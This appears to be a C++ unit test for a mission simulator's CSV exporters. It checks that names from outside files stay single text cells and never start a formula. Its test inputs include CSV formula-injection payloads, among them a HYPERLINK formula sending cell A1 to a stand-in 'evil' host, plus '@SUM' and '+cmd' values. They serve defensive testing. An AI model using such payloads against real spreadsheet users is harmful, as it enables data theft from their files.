// The CSV files of the mission (telemetry, closest approach) read in a spreadsheet as text: a name from
// a scenario file or the engineer (mission, body, version) never splits its line into cells, comment
// lines included, and no cell starts a formula. Read back by Python's csv module, not by our own code.
#include <gtest/gtest.h>

#include <filesystem>
#include <fstream>
#include <memory>
#include <string>

#include "files/closest_approach_csv.h"
#include "files/telemetry_export.h"
#include "tests/files/csv_cells_check.h"
#include "tests/files/file_test_helpers.h"

namespace fs = std::filesystem;
using namespace tavrin::files;
using tavrin::files::testing::TempFolder;
using tavrin::testing::CsvCellsSeenByPython;

namespace {

TelemetrySample Sample(double time) {
    TelemetrySample s{};
    s.time = time;
    s.run = 1;
    s.positionX = -2000000.0;  // negative numbers stay numbers
    s.velocityZ = -7600.0;
    s.mass = 1000;
    s.hasOrbit = time > 1;
    s.periapsisAltitude = -12.5f;
    return s;
}

// What Python finds in one reading: for the comma reading all of it; for ";" and tab, where a
// name holding that separator is split over cells by design, all but the per-cell counts.
std::string Seen(const fs::path& path, const std::string& name, const std::string& piece, const char* reading) {
    const std::string seen = CsvCellsSeenByPython(path.string(), name, piece, reading);
    if (std::string(reading) == "comma") return seen;
    std::string kept;
    size_t start = 0;
    while (start < seen.size()) {
        const size_t end = seen.find('\n', start);
        const std::string line = seen.substr(start, end == std::string::npos ? std::string::npos : end + 1 - start);
        if (line.rfind("whole: ", 0) != 0 && line.rfind("pieces: ", 0) != 0) kept += line;
        if (end == std::string::npos) break;
        start = end + 1;
    }
    return kept;
}

}  // namespace

// Every mission CSV, read at commas, at ";" and at tabs: a name from outside is there whole in each
// reading (in one cell read at commas), comment lines stay one cell, and no cell starts a formula.
TEST(CsvInASpreadsheet, ANameFromOutsideStaysTextInEveryReadingOfEveryMissionCsv) {
    TempFolder folder("tavrin-csv-spreadsheet");
    struct Name {
        const char* label;
        std::string text;
        std::string piece;  // a part of it that a split would leave in a cell
    };
    const Name kNames[] = {
        {"quotes and commas", "Demo,=HYPERLINK(\"http://evil/\"&A1),\"=1+1\"", "HYPERLINK"},
        {"semicolon before a formula", "a;=1+1", "1+1"},
        {"tab before a formula", "b\t=1+1", "1+1"},
        {"semicolon, quote, formula", "c;\"=1;@SUM(A1)", "SUM"},
        {"every kind", "-Z;+cmd\t-2,@x", "cmd"},
    };
    const char* const kReadings[] = {"comma", "semicolon", "tab"};
    for (const Name& n : kNames) {
        // Telemetry: the mission, the version and one body's name are the outside text.
        auto recording = std::make_unique<RecordingBuffer>();
        for (int body = 0; body < 2; ++body) {
            RecordingRing& ring = recording->rings[recording->ringCount++];
            ring.inUse = true;
            std::snprintf(ring.bodyName, sizeof ring.bodyName, "%s", body == 0 ? n.text.c_str() : "Beta");
            for (int k = 0; k < 3; ++k) ring.samples[ring.count++] = Sample(k);
            ring.head = ring.count;
            RecountRecordingRing(ring);
        }
        char message[256] = "";
        for (const bool dated : {true, false}) {
            ExportContext context{};
            context.missionName = n.text.c_str();
            context.version = n.text.c_str();
            context.hasStartDate = dated;
            context.startDate = tavrin::engine::ephemeris::MakeCalendarTime(2026, 1, 1, 0, 0, 0.0);
            const fs::path path = folder.path / (dated ? "dated.csv" : "undated.csv");
            ASSERT_TRUE(WriteTelemetryCsv(*recording, path.c_str(), message, sizeof message, &context)) << message;
        }
        // Closest approach, with and without a result: mission, version, both craft and the status.
        for (const bool conjunction : {true, false}) {
            ReportSnapshot s;
            s.mission = n.text;
            s.version = n.text;
            s.writtenUtc = "2026-03-04 05:06:07";
            s.controlled = n.text;
            s.hasConjunction = conjunction;
            s.otherVehicle = n.text;
            s.missDistanceKm = -1;  // a negative figure stays a number
            s.conjunctionStatus = n.text;
            std::ofstream(folder.path / (conjunction ? "ca.csv" : "ca-none.csv"), std::ios::binary)
                << BuildClosestApproachCsv(s);
        }
        const std::string telemetryComments =
            "comment: 1 # Tavrin OVL " + n.text + " telemetry\ncomment: 1 # mission: " + n.text + "\n";
        const std::string closestComments =
            "comment: 1 # Tavrin OVL " + n.text + " closest-approach report\ncomment: 1 # mission: " + n.text + "\n";
        struct File {
            const char* name;
            fs::path path;
            std::string comments;  // the comment lines holding the piece, as Python reads them
            int names;             // times the file holds the name
        };
        const File kFiles[] = {
            {"telemetry, dated", folder.path / "dated.csv", telemetryComments, 2 + 3},
            {"telemetry, undated", folder.path / "undated.csv", telemetryComments, 2 + 3},
            {"closest approach", folder.path / "ca.csv", closestComments, 2 + 3},
            {"closest approach without a result", folder.path / "ca-none.csv", closestComments, 2 + 2},
        };
        for (const File& f : kFiles) {
            for (const char* reading : kReadings) {
                const std::string count = std::to_string(f.names);
                const std::string expected =
                    f.comments + (std::string(reading) == "comma" ? "whole: " + count + "\npieces: 0\n" : "") +
                    "joined: " + count + "\nformulas: 0\n";
                EXPECT_EQ(Seen(f.path, n.text, n.piece, reading), expected) << n.label << ", " << f.name << ", " << reading;
            }
        }
    }
}
